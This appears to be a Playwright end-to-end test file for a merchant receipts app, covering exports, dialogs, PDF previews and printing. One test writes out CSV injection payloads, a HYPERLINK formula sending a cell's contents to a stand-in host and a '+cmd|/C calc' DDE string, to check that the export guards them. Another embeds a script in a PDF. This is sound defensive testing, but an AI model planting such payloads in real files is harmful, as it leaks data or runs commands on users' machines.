/**
 * Receipts, assignment, export, printing and dialogs as a merchant meets them at their
 * edges: quick second taps, long and hostile values, lost answers, strange PDF files.
 */
import { readFile, writeFile } from 'node:fs/promises';
import { jsPDF } from 'jspdf';
import type { Download, Locator, Page } from 'playwright-core';
import { readPdfPages } from '../src/Utils/export/readPdf';
import { expect, expectEqual, expectThat, frames, overlayReady, type TestContext, test } from './harness';
import {
  countPrints,
  eventually,
  fromDrawer,
  MERCHANT,
  onDashboard,
  printsAsked,
  seedNoon,
} from './merchant_steps';

const exportScreen = (page: Page) => page.locator('.kit-page[data-route="/exportData"]');
const receiptScreen = (page: Page) => page.locator('.kit-page[data-route="/singleInvoice"]');
const resultSheet = (page: Page) => page.getByRole('dialog', { name: 'Export result' });
const topSnackbar = (page: Page) => page.locator('.kit-top-snackbar');
const bottomSnackbar = (page: Page, text: string) => page.locator('.kit-bottom-snackbar', { hasText: text });

/** Signs the merchant in at the seed's date and opens the export from the drawer. */
async function openExport(ctx: TestContext): Promise<void> {
  const { page } = ctx;
  await page.clock.setFixedTime(seedNoon);
  await onDashboard(ctx);
  await fromDrawer(page, 'Export Data');
  await exportScreen(page).waitFor();
}

/** Opens receipt `number` from the receipts tab and waits for it to show. */
async function openReceipt(ctx: TestContext, number: string): Promise<void> {
  const { page } = ctx;
  await onDashboard(ctx);
  await page
    .getByRole('button', { name: new RegExp(`^Receipt ${number} `) })
    .first()
    .click();
  await receiptScreen(page).waitFor();
  await page.getByTestId('receipt-number').filter({ hasText: number }).waitFor();
}

/** Answers the export request with `records` in place of the service's list. */
async function answerExportWith(page: Page, records: Record<string, unknown>[]): Promise<void> {
  await page.route('**/api/merchant/receipt/get/filter', (route) =>
    route.fulfill({
      status: 200,
      contentType: 'application/json',
      body: JSON.stringify({ status: true, message: '', result: records }),
    }),
  );
}

/** Answers the stored-file download with `bytes`. */
async function answerStoredFileWith(page: Page, bytes: Uint8Array): Promise<void> {
  await page.route('**/api/client/storage/show-file', (route) =>
    route.fulfill({ status: 200, contentType: 'application/pdf', body: Buffer.from(bytes) }),
  );
}

/** Clicks `button` of the result sheet and reads back the file the browser downloads. */
async function download(page: Page, button: string): Promise<{ name: string; bytes: Buffer }> {
  const [file] = await Promise.all([
    page.waitForEvent('download') as Promise<Download>,
    resultSheet(page).getByRole('button', { name: button }).click(),
  ]);
  return { name: file.suggestedFilename(), bytes: await readFile(await file.path()) };
}

/**
 * Holds the fonts of the PDF writer on their way until the returned release is called, so
 * that no PDF can be done before then, however fast the machine.
 */
async function holdPdfFonts(page: Page): Promise<() => void> {
  let release = () => {};
  const held = new Promise<void>((resolve) => {
    release = resolve;
  });
  await page.route('**/assets/Vazirmatn-*.ttf', async (route) => {
    await held;
    await route.fallback();
  });
  return release;
}

/** Resolves once the worker that writes the export's PDF, started from now on, has ended. */
function pdfWriterEnded(page: Page): Promise<void> {
  return new Promise((done) => {
    page.on('worker', (worker) => {
      if (worker.url().includes('pdfWorker')) worker.on('close', () => done());
    });
  });
}

/** Where the page keeps the entrance animations that `holdEntrance` holds. */
const HELD = '__e2eHeldEntrance';

/**
 * Holds the entrance of the dialog or sheet `box` (its own, its barrier's, its content's) a
 * moment short of its end, all but at rest, until `endEntrance`: meanwhile it is still
 * coming in. Answers how many animations it holds.
 */
async function holdEntrance(box: Locator): Promise<number> {
  return box.evaluate((el, key) => {
    const running = (el.parentElement ?? el)
      .getAnimations({ subtree: true })
      .filter((a) => a.playState === 'running');
    for (const a of running) {
      a.pause();
      a.currentTime = Number(a.effect?.getComputedTiming().endTime ?? 1) - 1;
    }
    (window as unknown as Record<string, Animation[]>)[key] = running;
    return running.length;
  }, HELD);
}

/** Lets the entrance that `holdEntrance` holds play to its end. */
async function endEntrance(page: Page): Promise<void> {
  await page.evaluate((key) => {
    for (const a of (window as unknown as Record<string, Animation[]>)[key] ?? []) a.play();
  }, HELD);
}

/** Counts the downloads the page starts from now on. */
function countDownloads(page: Page): { count: () => number } {
  let n = 0;
  page.on('download', () => n++);
  return { count: () => n };
}

/** A receipt of the export answer, with `changes` over plain values. */
function exported(n: number, changes: Record<string, unknown> = {}): Record<string, unknown> {
  return {
    receipt_number: `CG-${String(1001 + n).padStart(6, '0')}`,
    client: 'Nadia Karam',
    note: 'ok',
    total_final: '12.50',
    device_mac: '3C:71:BF:4A:10:01',
    ...changes,
  };
}

test('a second tap on "Create export file" lands on no button of the sheet sliding in under the finger', async (ctx) => {
  const { page, shot } = ctx;
  await openExport(ctx);
  await page.getByRole('button', { name: 'Payment' }).click();
  const downloads = countDownloads(page);
  // The sheet slides in at a tenth of its speed, so that it is surely caught on its way in.
  const cdp = await page.context().newCDPSession(page);
  await cdp.send('Animation.enable');
  await cdp.send('Animation.setPlaybackRate', { playbackRate: 0.1 });
  const button = await page.getByRole('button', { name: 'Create export file' }).boundingBox();
  if (!button) throw new Error('the export button is not on screen');
  // Low on the button, where "Save PDF" comes to rest once the sheet is in.
  const x = button.x + 60;
  const y = button.y + button.height - 8;
  await page.mouse.click(x, y);
  // Held a moment short of its end, the sheet brings "Save PDF" under the finger while still
  // coming in, however late the second tap comes.
  await resultSheet(page).waitFor();
  expectThat(await holdEntrance(resultSheet(page)), (n) => n > 0, 'the sheet is caught coming in');
  const savePdf = resultSheet(page).getByRole('button', { name: 'Save PDF' });
  await eventually('"Save PDF" under the finger', async () => {
    const box = await savePdf.boundingBox();
    return box !== null && box.y <= y - 2 && box.x <= x && x <= box.x + box.width;
  });
  await page.mouse.click(x, y);
  // What the tap set off, a PDF being written or the sheet closed by its barrier, shows two frames on.
  await frames(page);
  expectEqual(
    {
      sheet: await resultSheet(page).count(),
      writing: await resultSheet(page).getByRole('progressbar').count(),
      downloads: downloads.count(),
    },
    { sheet: 1, writing: 0, downloads: 0 },
    'the tap saved nothing and the sheet stays',
  );
  await cdp.send('Animation.setPlaybackRate', { playbackRate: 1 });
  await endEntrance(page);
  await overlayReady(page);
  await resultSheet(page).getByRole('columnheader', { name: 'receipt_number' }).waitFor();
  await shot('second-tap-table');

  // Two quick taps on Save CSV save and share one file.
  await topSnackbar(page).waitFor({ state: 'detached', timeout: 6000 });
  const saved = page.waitForEvent('download');
  await resultSheet(page).getByRole('button', { name: 'Save CSV' }).dblclick();
  await resultSheet(page).waitFor({ state: 'detached' });
  // The sheet closes once its file is handed over; a second save would come beside it.
  await saved;
  await frames(page);
  expectEqual(downloads.count(), 1, 'one CSV for a double tap on Save CSV');
});

test('a tap sends the top snackbar away, and the cross and the back arrow under it act at once', async (ctx) => {
  const { page, sandbox, shot } = ctx;
  await openExport(ctx);
  await page.getByRole('button', { name: 'Payment' }).click();
  await page.getByRole('button', { name: 'Create export file' }).click();
  await topSnackbar(page).filter({ hasText: 'Success' }).waitFor();
  await shot('success-over-cross');
  await topSnackbar(page).click();
  await topSnackbar(page).waitFor({ state: 'detached', timeout: 1000 });
  await resultSheet(page).getByRole('button', { name: 'Close' }).click({ timeout: 1000 });
  await resultSheet(page).waitFor({ state: 'detached', timeout: 1000 });

  // The new-message banner lies over the export screen's back arrow.
  await sandbox.push(MERCHANT, 'Are my receipts ready?');
  await topSnackbar(page).filter({ hasText: 'Are my receipts ready?' }).waitFor();
  await topSnackbar(page).click();
  await topSnackbar(page).waitFor({ state: 'detached', timeout: 1000 });
  await exportScreen(page).getByRole('button', { name: 'Back' }).click({ timeout: 1000 });
  await exportScreen(page).waitFor({ state: 'detached', timeout: 2000 });
});

test("a failed device list shows the service's message", async (ctx) => {
  const { page, sandbox, shot } = ctx;
  await onDashboard(ctx);
  await sandbox.fault('GET /api/merchant/device/my-devices', { status: 500, times: 1 });
  ctx.allowConsoleErrors(/status of 500/);
  await fromDrawer(page, 'Export Data');
  await bottomSnackbar(page, 'Injected failure.').waitFor();
  expectEqual(await exportScreen(page).getByText('Devices').count(), 0, 'no device is listed');
  await shot('devices-failed');
});

test('long, multi-line and formula values: whole in the PDF, guarded in the CSV, as written in the table', async (ctx) => {
  const { page, shot } = ctx;
  const words = Array.from({ length: 3000 }, (_, i) => `word${i}`);
  const formula = '=HYPERLINK("http://x.example/?d="&A1,"Open")';
  await answerExportWith(page, [
    exported(0),
    exported(1, { note: words.join(' ') }),
    exported(2, { note: 'Line1\nLine2\r\nLine3\tafter a tab' }),
    exported(3, { note: formula, client: '+cmd|/C calc!A0', total_final: '-12.50' }),
    exported(4),
  ]);
  await openExport(ctx);
  await page.getByRole('button', { name: 'Payment' }).click();
  await page.getByRole('button', { name: 'Create export file' }).click();
  const table = resultSheet(page).getByRole('table', { name: 'Export data' });
  await table.getByRole('cell', { name: formula, exact: true }).waitFor();
  await table.getByRole('cell', { name: '-12.50', exact: true }).waitFor();
  await topSnackbar(page).waitFor({ state: 'detached', timeout: 6000 });
  const rows = await table.evaluate((el) => {
    const widths = [...el.querySelectorAll('tbody tr')].map((tr) => tr.getBoundingClientRect().height);
    return { scrollWidth: el.closest('section')?.scrollWidth ?? 0, tallest: Math.max(...widths) };
  });
  expectThat(
    rows,
    (r) => r.scrollWidth < 2000,
    'the long value wraps in its column, the columns beside it in reach',
  );
  expectThat(rows, (r) => r.tallest > 400, "the long value's row grows to hold it");
  await table.evaluate((el) => {
    const scroller = el.closest('section');
    if (scroller) scroller.scrollLeft = 260;
  });
  await shot('long-values-table');
  await table.evaluate((el) => {
    const scroller = el.closest('section');
    if (scroller) scroller.scrollTop = scroller.scrollHeight;
  });
  await table.getByRole('cell', { name: /^Line1/ }).waitFor();
  await shot('multi-line-table');

  const pdf = await download(page, 'Save PDF');
  await writeFile('e2e/artifacts/mends_receipts-long-values.pdf', pdf.bytes);
  const pages = await readPdfPages(new Uint8Array(pdf.bytes));
  expectThat(pages.length, (n) => n > 1, 'the long value goes on over further pages');
  const texts = pages.flatMap((p) => p.texts);
  expectEqual(
    texts.filter((t) => t.startsWith('word')).join(' '),
    words.join(' '),
    'every word of the long value, in order',
  );
  for (const value of [
    'Line1',
    'Line2',
    'Line3 after a tab',
    formula,
    '+cmd|/C calc!A0',
    '-12.50',
    'Nadia Karam',
  ])
    expect(texts.includes(value), `the PDF shows "${value}" whole`, texts.slice(0, 80));
  expect(
    !texts.some((t) => /Line\d\?|\?after/.test(t)),
    'no line end or tab printed as "?"',
    texts.slice(0, 80),
  );

  const csv = (await download(page, 'Save CSV')).bytes.toString('utf8');
  expect(
    csv.includes(`"'=HYPERLINK(""http://x.example/?d=""&A1,""Open"")"`),
    'the formula is guarded',
    csv.slice(-400),
  );
  expect(csv.includes(",'+cmd|/C calc!A0,"), 'the command is guarded', csv.slice(-400));
  expect(csv.includes(',-12.50,'), 'the negative amount stays a number', csv.slice(-400));
});

test('a PDF finished after its sheet was closed is neither saved nor shared', async (ctx) => {
  const { page } = ctx;
  await answerExportWith(
    page,
    Array.from({ length: 10_000 }, (_, i) => exported(i)),
  );
  await openExport(ctx);
  await page.getByRole('button', { name: 'Payment' }).click();
  await page.getByRole('button', { name: 'Create export file' }).click();
  await resultSheet(page).getByRole('columnheader', { name: 'receipt_number' }).waitFor();
  // The export's own "Success" comes and goes before the PDF: what shows after the close is the PDF's.
  await topSnackbar(page).filter({ hasText: 'Success' }).waitFor();
  await topSnackbar(page).waitFor({ state: 'detached', timeout: 6000 });
  const downloads = countDownloads(page);
  // The sheet is closed while the PDF is written: the writer's fonts come only after the close.
  const releaseFonts = await holdPdfFonts(page);
  const writerEnded = pdfWriterEnded(page);
  await resultSheet(page).getByRole('button', { name: 'Save PDF' }).click();
  await resultSheet(page).getByRole('progressbar', { name: 'Writing the PDF' }).waitFor();
  await resultSheet(page).getByRole('button', { name: 'Close' }).click();
  await resultSheet(page).waitFor({ state: 'detached' });
  releaseFonts();
  // The writer is stopped by the close; one left to run would end only with its PDF, which
  // would then be saved and shared.
  await writerEnded;
  await frames(page);
  expectEqual(downloads.count(), 0, 'no PDF is saved or shared');
  expectEqual(await page.locator('.kit-bottom-snackbar, .kit-top-snackbar').count(), 0, 'nothing is said');
});

/** A PDF of `pages` pages of `width` × `height` points. */
function strangePdf(pages: number, width: number, height: number): Uint8Array {
  const doc = new jsPDF({ unit: 'pt', format: [width, height], orientation: width > height ? 'l' : 'p' });
  for (let n = 1; n < pages; n++) doc.addPage([width, height], width > height ? 'l' : 'p');
  return new Uint8Array(doc.output('arraybuffer'));
}

test('the preview of a tiny PDF of strange page boxes keeps its canvases small', async (ctx) => {
  const { page, shot } = ctx;
  await answerStoredFileWith(page, strangePdf(30, 10, 850));
  await openReceipt(ctx, 'CG-001001');
  await page.getByRole('button', { name: 'Receipt file' }).click();
  await page.locator('.pdf-view[data-state="ready"]').waitFor({ timeout: 20_000 });
  const drawn = await page.evaluate(() => {
    const view = document.querySelector('.pdf-view') as HTMLElement;
    const canvases = [...view.querySelectorAll('canvas')];
    return {
      pages: canvases.length,
      pixels: canvases.reduce((sum, c) => sum + c.width * c.height, 0),
      largest: Math.max(...canvases.map((c) => c.width * c.height)),
      widest: Math.max(...canvases.map((c) => c.getBoundingClientRect().width)),
      viewWidth: view.clientWidth,
    };
  });
  expectEqual(drawn.pages, 30, 'every page is drawn');
  expectThat(drawn.pixels, (n) => n <= 24 * 1024 * 1024, 'the pages hold at most 24 Mi pixels together');
  expectThat(drawn.largest, (n) => n <= 2048 * 2048, 'no page holds more than 2048 × 2048 pixels');
  expectThat(drawn, (d) => d.widest <= d.viewWidth + 1, 'each page fits the view');
  await shot('strange-pdf');

  await page.unroute('**/api/client/storage/show-file');
  await answerStoredFileWith(page, strangePdf(1, 1, 14_400));
  await page.getByRole('dialog').getByRole('button', { name: 'Close' }).first().click();
  await page.getByRole('button', { name: 'Receipt file' }).click();
  await page.locator('.pdf-view[data-state="ready"]').waitFor({ timeout: 20_000 });
  const one = await page.evaluate(() => {
    const c = document.querySelector('.pdf-view canvas') as HTMLCanvasElement;
    return c.width * c.height;
  });
  expectThat(one, (n) => n <= 2048 * 2048, 'a page of 1 × 14,400 stays within the cap');
});

test("printing a PDF in the browser runs none of the document's own scripts", async (ctx) => {
  const { page, shot } = ctx;
  await countPrints(page);
  const doc = new jsPDF({ unit: 'pt', format: 'a4' });
  doc.text('A receipt with a script of its own', 72, 72);
  doc.addJS("app.alert('The PDF ran its own script');");
  await answerStoredFileWith(page, new Uint8Array(doc.output('arraybuffer')));
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await openReceipt(ctx, 'CG-001001');
  await page.getByRole('button', { name: 'Receipt file' }).click();
  await page.locator('.pdf-view[data-state="ready"]').waitFor({ timeout: 20_000 });
  await page.getByRole('button', { name: 'Print' }).click();
  await eventually('the print dialog asked for', async () => (await printsAsked(page)) === 1);
  const frame = await page.locator('iframe[data-print="pdf"]').evaluate((el: HTMLIFrameElement) => ({
    sandbox: el.getAttribute('sandbox') ?? '',
    src: el.getAttribute('src'),
    pictures: el.contentDocument?.querySelectorAll('img').length ?? 0,
    documents: el.contentDocument?.querySelectorAll('embed, object, iframe, script').length ?? -1,
  }));
  expectEqual(
    frame,
    { sandbox: 'allow-same-origin allow-modals', src: null, pictures: 1, documents: 0 },
    'the frame holds the page as a picture drawn by pdf.js, and may run no script',
  );
  // The frame has loaded its page and been printed: a script it ran on loading has had its turn.
  await frames(page);
  expectEqual(dialogs, [], "the PDF's script raised no dialog");
  await shot('printed-without-script');
});

test('an approval whose answer was lost shows the receipt as the service holds it', async (ctx) => {
  const { page, sandbox, shot } = ctx;
  ctx.allowConsoleErrors(/ERR_EMPTY_RESPONSE|Failed to load resource|ERR_CONNECTION/);
  await openReceipt(ctx, 'CG-001001');
  await sandbox.call('POST', '/__test/fault', {
    route: 'POST /api/merchant/customers/control-receipt',
    dropAnswer: true,
    times: 1,
  });
  await receiptScreen(page).getByRole('button', { name: 'Approve' }).click();
  await page.getByRole('button', { name: 'Yes Please' }).click();
  // The browser may send the request again on a fresh connection, which the service then
  // refuses as already approved; either way the merchant hears of a failure.
  await page.locator('.kit-bottom-snackbar').waitFor();
  await receiptScreen(page).getByRole('button', { name: 'Approved Receipt' }).waitFor({ timeout: 5000 });
  expectEqual(
    await receiptScreen(page).getByRole('button', { name: 'Approve', exact: true }).count(),
    0,
    'Approve is no longer offered',
  );
  await shot('approved-after-lost-answer');
});

test('a double tap on Approve or on Delete Account leaves the confirmation open', async (ctx) => {
  const { page, shot } = ctx;
  await openReceipt(ctx, 'CG-001001');
  await receiptScreen(page).getByRole('button', { name: 'Approve' }).dblclick();
  const confirm = page
    .getByRole('dialog')
    .filter({ hasText: 'Are you sure you want to confirm this receipt?' });
  await confirm.waitFor();
  // The second tap came while the question came in; once it takes taps, a close by that tap would show.
  await overlayReady(page);
  await frames(page);
  expectEqual(await confirm.count(), 1, 'the approval question stays');
  await shot('approve-double-tap');
  await confirm.getByRole('button', { name: 'No Cancel' }).click();
  await confirm.waitFor({ state: 'detached' });

  await receiptScreen(page).getByRole('button', { name: 'Back' }).click();
  await fromDrawer(page, 'Setting');
  const settings = page.locator('.kit-page[data-route="/setting"]');
  const entry = settings.getByRole('button', { name: 'Delete Account', exact: true });
  await entry.scrollIntoViewIfNeeded();
  await entry.click();
  const sheet = page.getByRole('dialog', { name: 'Delete Account' });
  await sheet.getByText('Only your business account will be deleted.').waitFor();
  await sheet.getByRole('button', { name: 'Delete Account' }).dblclick();
  const question = page
    .getByRole('dialog')
    .filter({ hasText: 'Are you sure you want to delete your account?' });
  await question.waitFor();
  await overlayReady(page);
  await frames(page);
  expectEqual(await question.count(), 1, 'the deletion question stays');
  await shot('delete-double-tap');
});

test('a refused assignment keeps the sheet with the chosen country and the typed number', async (ctx) => {
  const { page, sandbox, shot } = ctx;
  await openReceipt(ctx, 'CG-001003');
  await page.getByRole('button', { name: 'Assign Receipt' }).click();
  await page.getByText('To Assign This Receipt To User').waitFor();
  await page.getByRole('button', { name: 'Please Select Your Country' }).click();
  await page.getByPlaceholder('Search Country').fill('leban');
  await page.getByRole('button', { name: /Lebanon/ }).click();
  await page.getByRole('button', { name: 'Lebanon' }).waitFor();
  await page.getByLabel('User mobile number').fill('70000000');
  await sandbox.fault('/api/merchant/receipt/assign-user/by-mobile/', {
    statusFalse: 'No user has this mobile number.',
    times: 1,
  });
  await page.getByRole('button', { name: 'Assign', exact: true }).click();
  await page.getByRole('button', { name: 'Yes Please' }).click();
  await bottomSnackbar(page, 'No user has this mobile number.').waitFor();
  // A sheet closed by the refusal would be closed by the same answer: two frames on, it would show.
  await frames(page);
  const sheet = page.getByRole('dialog', { name: 'Assign receipt' });
  expectEqual(await sheet.count(), 1, 'the assign sheet stays');
  expectEqual(await page.getByLabel('User mobile number').inputValue(), '70000000', 'the typed number stays');
  expectEqual(await sheet.getByRole('button', { name: 'Lebanon' }).count(), 1, 'the chosen country stays');
  await shot('assign-refused');
});
